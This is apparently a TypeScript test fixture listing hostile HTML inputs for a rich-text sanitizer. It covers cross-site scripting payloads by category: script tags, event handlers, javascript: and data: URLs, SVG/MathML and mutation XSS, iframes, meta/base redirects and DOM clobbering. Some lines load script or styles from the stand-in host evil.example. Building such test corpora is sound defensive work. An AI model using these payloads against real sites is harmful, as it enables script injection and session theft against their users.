// Hostile markup that an attacker could type into a text the service passes on as rich text.
// Each shape is here for a reason: the comment above a group says which hole it probes.

const HANDLERS = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'ontoggle', 'onpointerenter'];

const JS_ADDRESSES = [
  'javascript:alert(1)',
  'JaVaScRiPt:alert(1)',
  ' javascript:alert(1)',
  'java\tscript:alert(1)',
  'java&#x09;script:alert(1)',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)',
  '&#x6A;avascript&colon;alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'data:image/svg+xml,<svg onload=alert(1)>',
];

export const HOSTILE_MARKUP: string[] = [
  // Scripts, plain and disguised.
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<script/src="data:,alert(1)"></script>',
  '<<script>alert(1)//<</script>',
  '<script\x0d>alert(1)</script>',

  // Event handlers on allowed and refused elements, in every quoting.
  ...HANDLERS.flatMap((h) => [
    `<img src=x ${h}=alert(1)>`,
    `<b ${h}="alert(1)">gras</b>`,
    `<a href="#" ${h}='alert(1)'>lien</a>`,
    `<span/${h}=alert(1)>x</span>`,
  ]),
  '<img src=x onerror=alert(1)//',
  '<img """><script>alert(1)</script>">',
  '<details open ontoggle=alert(1)>',
  '<body onload=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<p style="animation-name:x" onanimationstart=alert(1)>x</p>',

  // Dangerous addresses on links and pictures.
  ...JS_ADDRESSES.flatMap((url) => [`<a href="${url}">lien</a>`, `<img src="${url}">`]),
  '<a href=javascript&#58;alert(1)>lien</a>',
  '<a href="jav&#x0A;ascript:alert(1)">lien</a>',
  '<a xlink:href="javascript:alert(1)">lien</a>',

  // SVG and MathML: foreign namespaces where HTML rules stop.
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="10" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math href="javascript:alert(1)">x</math>',

  // Mutation XSS: markup that parses safely once and dangerously when serialised and parsed again.
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>">',
  '<iframe><img title="</iframe><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--><img src=x onerror=alert(1)>-->',
  '<![CDATA[><img src=x onerror=alert(1)>]]>',
  '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',

  // Frames, srcdoc and embedded objects.
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=alert(1)&gt;"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<frameset><frame src="javascript:alert(1)"></frameset>',

  // Meta refresh, base and link tricks that change where the page goes or loads from.
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<link rel="import" href="data:text/html,<script>alert(1)</script>">',
  '<style>@import "https://evil.example/x.css";</style>',
  '<style>*{background:url("javascript:alert(1)")}</style>',
  '<p style="background:url(javascript:alert(1))">x</p>',

  // Forms: fields, buttons and their addresses.
  '<form action="javascript:alert(1)"><input type="submit"></form>',
  '<form><button formaction="javascript:alert(1)">envoyer</button></form>',
  '<form id="f"></form><button form="f" formaction="javascript:alert(1)">x</button>',
  '<input type="image" src=x onerror=alert(1)>',
  '<isindex action="javascript:alert(1)" type=image>',
  '<select autofocus onfocus=alert(1)><option>x</select>',
  '<textarea autofocus onfocus=alert(1)>x</textarea>',

  // Clobbering the page's names.
  '<img name="getElementById" src="x">',
  '<a id="defaultView" name="defaultView">x</a>',
  '<form name="body"><input name="innerHTML"></form>',

  // Entities, case and whitespace tricks.
  '&lt;script&gt;alert(1)&lt;/script&gt;',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<ImG sRc=x OnErRoR=alert(1)>',
  '<img\tsrc=x\tonerror=alert(1)>',
  '<img\nsrc=x\nonerror=alert(1)>',
  '<img src=x onerror&#61;alert(1)>',
  '<img src="x" onerror="&#97;&#108;&#101;&#114;&#116;(1)">',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">lien</a>',
  '<a href="\u0001javascript:alert(1)">lien</a>',
  '<a href="javas\u0000cript:alert(1)">lien</a>',
  '<\u0000script>alert(1)</script>',
  '<img src=`x` onerror=`alert(1)`>',
  '"><img src=x onerror=alert(1)>',
  "'><script>alert(1)</script>",
  '</p></b></span><script>alert(1)</script>',

  // Attributes outside the allow-list that still carry risk.
  '<b data-x="javascript:alert(1)" aria-label="x">gras</b>',
  '<span is="x-evil">x</span>',
  '<p contenteditable autofocus onfocus=alert(1)>x</p>',
  '<a target="_blank" href="https://evil.example/" ping="https://evil.example/ping">lien</a>',
];
